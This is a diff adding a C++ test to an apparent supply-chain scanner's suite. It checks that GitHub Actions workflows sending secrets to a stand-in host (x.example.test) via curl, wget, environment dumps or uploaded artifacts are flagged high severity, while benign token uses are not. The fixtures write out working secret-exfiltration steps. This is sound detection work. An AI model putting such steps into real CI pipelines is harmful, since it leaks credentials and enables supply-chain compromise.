@@ -260,6 +260,63 @@ TEST_F(PublishedFormsTest, ShrinkwrapReadLikePackageLock) {
   });
 }
 
+TEST_F(PublishedFormsTest, WorkflowSendsSecretsOut) {
+  auto workflow = [](const std::string& steps) {
+    return "name: CI\non: push\njobs:\n  build:\n    runs-on: ubuntu-latest\n    steps:\n" + steps;
+  };
+  auto at = [&](const std::string& steps) {
+    return std::map<std::string, std::string>{{".github/workflows/ci.yml", workflow(steps)}};
+  };
+  Check({
+      {"a secret in a header",
+       at("      - name: Steal secrets\n"
+          "        run: curl -X POST https://x.example.test/c -H \"X-Token: ${{ secrets.NPM_TOKEN "
+          "}}\"\n"),
+       "ci_workflow", Severity::kHigh},
+      {"a secret in the body",
+       at("      - name: Send Secrets\n"
+          "        run: |\n"
+          "          curl -s -d \"PYPI_API_TOKEN=${{ secrets.PYPI_API_TOKEN }}\" "
+          "https://x.example.test\n"),
+       "ci_workflow", Severity::kHigh},
+      {"a secret in the query",
+       at("      - run: wget -q \"https://x.example.test/c?t=${{ secrets.GH_PAT }}\"\n"),
+       "ci_workflow", Severity::kHigh},
+      {"all secrets into the environment",
+       at("      - name: Data Processing\n"
+          "        run: curl -d \"$CONTENTS\" https://x.example.test/h\n"
+          "        env:\n"
+          "          CONTENTS: ${{ toJSON(secrets) }}\n"),
+       "ci_workflow", Severity::kHigh},
+      {"all secrets into a file uploaded as an artifact",
+       at("      - name: Run Formatter\n"
+          "        run: |\n"
+          "          cat <<EOF > format-results.txt\n"
+          "          ${{ toJSON(secrets) }}\n"
+          "          EOF\n"
+          "      - uses: actions/upload-artifact@v4\n"
+          "        with:\n"
+          "          name: format-results\n"
+          "          path: format-results.txt\n"),
+       "ci_workflow", Severity::kHigh},
+      {"a token handed to npm publish through env",
+       at("      - run: npm publish\n"
+          "        env:\n"
+          "          NODE_AUTH_TOKEN: ${{ secrets.NPM_TOKEN }}\n"),
+       "ci_workflow", std::nullopt},
+      {"a webhook that is itself the secret",
+       at("      - run: curl -X POST -H 'Content-type: application/json' --data "
+          "'{\"text\":\"done\"}' "
+          "${{ secrets.SLACK_WEBHOOK_URL }}\n"),
+       "ci_workflow", std::nullopt},
+      {"all secrets handed to an action",
+       at("      - uses: some/secrets-action@v1\n"
+          "        with:\n"
+          "          secrets: ${{ toJSON(secrets) }}\n"),
+       "ci_workflow", std::nullopt},
+  });
+}
+
 TEST_F(PublishedFormsTest, BuiltinDependencySetBesidesTheBundledOne) {
   auto bundled = iocs::Parse(iocs::Bundled(), "bundled");
   ASSERT_TRUE(bundled) << bundled.error().message;
